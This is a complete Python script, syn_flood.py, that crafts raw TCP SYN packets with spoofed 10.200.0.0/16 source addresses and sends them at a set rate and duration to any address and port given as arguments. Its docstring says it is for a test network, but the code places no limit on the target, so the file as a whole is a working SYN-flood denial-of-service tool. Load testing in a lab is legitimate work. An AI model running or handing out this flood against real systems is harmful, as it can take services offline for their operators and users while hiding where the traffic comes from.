#!/usr/bin/env python3
"""Connection attempts that never complete, for the test network.

    syn_flood.py ADDRESS PORT SECONDS RATE

Sends TCP SYNs to ADDRESS:PORT from spoofed IPv4 sources in 10.200.0.0/16
(no answer can reach them), RATE a second for SECONDS at most, through a raw
socket (root). Prints how many were sent.
"""
import random
import socket
import struct
import sys
import time


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    while total >> 16:
        total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def syn(source, destination, sport, dport):
    tcp = struct.pack("!HHIIBBHHH", sport, dport, random.getrandbits(32), 0, 5 << 4, 0x02, 65535, 0, 0)
    pseudo = source + destination + struct.pack("!BBH", 0, socket.IPPROTO_TCP, len(tcp))
    tcp = tcp[:16] + struct.pack("!H", checksum(pseudo + tcp)) + tcp[18:]
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(tcp), 0, 0, 64, socket.IPPROTO_TCP, 0, source, destination)
    return ip + tcp


def main():
    address, port, seconds, rate = sys.argv[1], int(sys.argv[2]), float(sys.argv[3]), int(sys.argv[4])
    destination = socket.inet_aton(address)
    s = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    start = time.monotonic()
    sent = 0
    limit = int(rate * seconds)
    while sent < limit and time.monotonic() - start < seconds:
        source = bytes([10, 200, random.randrange(256), random.randrange(1, 255)])
        try:
            s.sendto(syn(source, destination, random.randrange(1024, 65535), port), (address, 0))
        except OSError:
            pass
        sent += 1
        ahead = sent / rate - (time.monotonic() - start)
        if ahead > 0.01:
            time.sleep(ahead)
    print(sent)


if __name__ == "__main__":
    main()
